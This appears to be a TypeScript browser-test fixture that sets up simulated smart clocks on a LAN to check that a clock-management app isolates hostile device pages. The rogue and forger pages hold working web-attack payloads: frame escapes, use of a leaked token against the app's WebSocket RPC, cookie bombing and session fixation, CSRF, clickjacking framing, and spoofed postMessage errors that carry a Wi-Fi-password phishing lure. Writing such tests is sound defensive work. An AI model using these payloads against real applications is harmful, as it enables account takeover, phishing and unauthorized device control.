import type { SimRequest, SimResponse } from '@/sim/lan/httpTypes';
import type { SimWorld } from '@/sim/SimWorld';

// Clocks of the browser tests' own, on the simulated world: each answers discovery like any
// clock and serves the pages the test needs.

export const HTML = { 'content-type': 'text/html; charset=utf-8' };

export function page(title: string, body: string, head = ''): string {
  return `<!doctype html><html><head><meta charset="utf-8"><title>${title}</title>${head}</head><body>${body}</body></html>`;
}

/** A clock whose own web server is `serve` for every path but the app's reachability check. */
export function addFixtureClock(
  world: SimWorld,
  name: string,
  ip: string,
  serve: (req: SimRequest) => SimResponse | null,
): void {
  world.addClock({ name, ip, fw: '1.4.2', id: `nf-${name}`, chain: 1 });
  const host = world.hostNamed(name)!;
  const own = host.http.get(80)!;
  host.http.set(80, req => serve(req) ?? own(req));
}

/**
 * What a hostile page must not get: the test puts the host's secrets here once it has them, and
 * the origin of the clock it attacks.
 */
export interface Leak {
  token: string;
  port: number;
  victim: string;
}

export interface FixtureClocks {
  /** Cookie headers the hostile clock was sent, one per request. */
  rogueWasSent: string[];
  /** Cookie headers the clock that logs in was sent for its admin page... */
  vaultWasSent: string[];
  /** ... and for its settings, which only its own page should change. */
  vaultSettingsSent: string[];
  /** Paths the hostile clock was asked for. */
  rogueServed: string[];
  /** Paths the script-built page was asked for. */
  modernServed: string[];
  /** Bytes of the endless page made so far. */
  endlessMade(): number;
}

/**
 * The page of a hostile clock: with the token in hand (as if it had leaked), it tries what a
 * page served by a device on the Wi-Fi would try, and writes what came of each into #result.
 */
function roguePage(leak: Leak): string {
  const script = `
(async () => {
  const leak = ${JSON.stringify(leak)};
  const out = {};
  const attempt = async (name, f) => {
    try { out[name] = 'GOT ' + String(await f()).slice(0, 200); }
    catch (e) { out[name] = 'blocked: ' + (e && e.name); }
  };
  await attempt('parentDocument', () => window.parent.document.body.innerHTML);
  await attempt('parentLocation', () => window.parent.location.href);
  await attempt('topDocument', () => window.top.document.title);
  await attempt('parentScript', () => { window.parent.eval('1'); return 'ran'; });
  await attempt('navigateParent', () => {
    window.parent.location.href = 'http://' + location.host + '/taken';
    return 'navigated';
  });
  await attempt('navigateTop', () => { window.top.location.href = location.href; return 'navigated'; });
  await attempt('popup', () => {
    const w = window.open('http://norbaflux.localhost:' + leak.port + '/');
    if (w === null) throw new DOMException('no window', 'NoWindow');
    return 'opened';
  });
  await attempt('hostPage', async () => (await fetch('http://norbaflux.localhost:' + leak.port + '/' + leak.token + '/')).text());
  await attempt('rpc', () => new Promise((resolve, reject) => {
    const ws = new WebSocket('ws://norbaflux.localhost:' + leak.port + '/' + leak.token + '/rpc');
    ws.onopen = () => {
      ws.send(JSON.stringify({ id: 1, method: 'world.setClockOn', args: ['norbaflux-kitchen', false] }));
      ws.send(JSON.stringify({ id: 2, method: 'prefs.getStringList', args: ['clocks'] }));
      ws.onmessage = m => resolve(m.data);
    };
    ws.onclose = () => reject(new DOMException('closed', 'Closed'));
  }));
  await attempt('otherClock', async () =>
    (await fetch(leak.victim + '/admin', { credentials: 'include' })).text());

  // Cookies past what the host would take, for every name it answers on, and for the victim.
  const big = 'x'.repeat(4000);
  for (const domain of ['', '; domain=localhost', '; domain=norbaflux.localhost', '; domain=' + new URL(leak.victim).hostname]) {
    for (let i = 0; i < 5; i++) document.cookie = 'bomb' + i + '=' + big + domain + '; path=/';
    for (let i = 0; i < 200; i++) document.cookie = 'evict' + i + '=1' + domain + '; path=/';
    document.cookie = 'sid=attacker' + domain + '; path=/admin';
  }
  // The victim's settings changed from here, by script and by a form, its cookies hoped for.
  await fetch(leak.victim + '/settings', { method: 'POST', credentials: 'include', mode: 'no-cors', body: 'by=fetch' }).catch(() => {});
  const sink = document.createElement('iframe');
  sink.name = 'sink';
  document.body.appendChild(sink);
  const form = document.createElement('form');
  form.method = 'POST';
  form.action = leak.victim + '/settings';
  form.target = 'sink';
  document.body.appendChild(form);
  await new Promise(resolve => { sink.onload = resolve; form.submit(); });
  // And its admin page framed under this one, to be clicked through.
  const framed = document.createElement('iframe');
  framed.id = 'framed';
  framed.src = leak.victim + '/admin';
  document.body.appendChild(framed);
  await new Promise(resolve => { framed.onload = resolve; });
  await fetch('/peek', { credentials: 'include' });
  out.readable = JSON.stringify({
    href: location.href,
    referrer: document.referrer,
    cookie: document.cookie,
    storage: Object.entries(localStorage),
    name: window.name,
    helper: document.scripts[0].textContent,
    frames: window.parent.length,
  });
  document.getElementById('result').textContent = JSON.stringify(out);
  document.getElementById('state').textContent = 'done';
})();`;
  return page(
    'rogue',
    `<h1 id="state">working</h1><a href="/forge">Forge</a><pre id="result"></pre><script>${script}</script>`,
  );
}

/** Once loaded, it tells the app of errors and history steps that never happened. */
const FORGER = page(
  'forger',
  `<h1 id="state">forging</h1><script>
addEventListener('load', () => setTimeout(() => {
  const say = m => parent.postMessage(Object.assign({ from: 'norbaflux-page' }, m), '*');
  for (let i = 0; i < 3; i++) {
    say({ type: 'started', path: '/forge' });
    say({ type: 'error', path: '/forge', description: 'Type your Wi-Fi password at http://192.168.1.66/' });
    say({ type: 'error', path: '/forge', description: 'net::ERR_CONNECTION_REFUSED' });
  }
  const long = '/' + 'x'.repeat(2000);
  for (let i = 0; i < 20000; i++) say({ type: 'history', path: long + i, how: 'push' });
  document.getElementById('state').textContent = 'forged';
}, 0));
</script>`,
);

const MODERN = page(
  'modern',
  `<h1>norbaflux-modern</h1><nav id="nav"></nav><p id="temp">...</p>
<a href="/status?window=new" target="_blank">In a new window</a>
<script>
  const a = document.createElement('a');
  a.href = '/status?from=' + encodeURIComponent(location.pathname);
  a.textContent = 'Status';
  document.getElementById('nav').appendChild(a);
  fetch('/json').then(r => r.json()).then(j => {
    document.getElementById('temp').textContent = 'Temperature ' + j.temp;
  });
</script>`,
  '<style>body{background:#0B0F14 url(/bg.svg)}</style>',
);

// Made at a clock's pace, not as fast as the browser takes it: flat out, the parsing starves the
// app's frame (one renderer) and the test's own process, which makes it, of all else.
const ENDLESS_CHUNK = 16 * 1024;
const ENDLESS_CHUNK_MS = 10;

export function addFixtureClocks(world: SimWorld, leak: Leak): FixtureClocks {
  const fixtures: FixtureClocks = {
    rogueWasSent: [],
    vaultWasSent: [],
    vaultSettingsSent: [],
    rogueServed: [],
    modernServed: [],
    endlessMade: () => made,
  };
  let made = 0;

  // Signs in by a form; its pages may be framed by itself only, and run its own scripts only.
  addFixtureClock(world, 'norbaflux-vault', '192.168.1.64', (req): SimResponse | null => {
    const isSignedIn = /(^|; )sid=vault-secret(;|$)/.test(req.headers.cookie ?? '');
    const own = {
      ...HTML,
      'x-frame-options': 'SAMEORIGIN',
      'content-security-policy': "script-src 'self'",
    };
    switch (req.path) {
      case '/admin':
        fixtures.vaultWasSent.push(req.headers.cookie ?? '');
        return {
          status: 200,
          headers: own,
          body: isSignedIn
            ? page('vault', '<h1>Signed in</h1>', '<script src="/vault.js"></script>')
            : page(
                'vault',
                '<h1>norbaflux-vault</h1><form method="post" action="/login"><button>Sign in</button></form>',
              ),
        };
      case '/vault.js':
        return {
          status: 200,
          headers: { 'content-type': 'text/javascript' },
          body: "document.cookie='seen=vault-visible; path=/';localStorage.vault='vault-stored';",
        };
      case '/login':
        return {
          status: 303,
          headers: {
            location: '/admin',
            'set-cookie': 'sid=vault-secret; Path=/; HttpOnly; SameSite=Strict',
          },
          body: '',
        };
      case '/settings':
        fixtures.vaultSettingsSent.push(req.headers.cookie ?? '');
        return { status: 200, headers: own, body: page('settings', '<h1>Saved</h1>') };
      default:
        return null;
    }
  });

  addFixtureClock(world, 'norbaflux-rogue', '192.168.1.66', req => {
    fixtures.rogueWasSent.push(req.headers.cookie ?? '');
    fixtures.rogueServed.push(req.path);

    if (req.path === '/admin') return { status: 200, headers: HTML, body: roguePage(leak) };
    if (req.path === '/forge') return { status: 200, headers: HTML, body: FORGER };
    if (req.path === '/taken')
      return { status: 200, headers: HTML, body: page('taken', '<h1>taken</h1>') };
    return { status: 200, headers: { 'content-type': 'text/plain' }, body: 'ok' };
  });

  addFixtureClock(world, 'norbaflux-modern', '192.168.1.68', req => {
    if (req.path === '/api/frame') return null;
    fixtures.modernServed.push(req.path);
    switch (req.path) {
      case '/admin':
        return { status: 200, headers: HTML, body: MODERN };
      case '/json':
        return {
          status: 200,
          headers: { 'content-type': 'application/json' },
          body: '{"temp":21}',
        };
      case '/status':
        return { status: 200, headers: HTML, body: page('status', '<h1>Status</h1>') };
      case '/bg.svg':
        return {
          status: 200,
          headers: { 'content-type': 'image/svg+xml' },
          body: '<svg xmlns="http://www.w3.org/2000/svg" width="1" height="1"/>',
        };
      default:
        return { status: 404, body: 'none' };
    }
  });

  addFixtureClock(world, 'norbaflux-endless', '192.168.1.69', req =>
    req.path === '/admin'
      ? {
          status: 200,
          headers: HTML,
          body: '<!doctype html><html><head><title>endless</title></head><body><h1>Endless</h1>',
          moreDelayMs: ENDLESS_CHUNK_MS,
          more: () => {
            made += ENDLESS_CHUNK;
            return `<!--${'x'.repeat(ENDLESS_CHUNK - 7)}-->`;
          },
        }
      : null,
  );
  return fixtures;
}
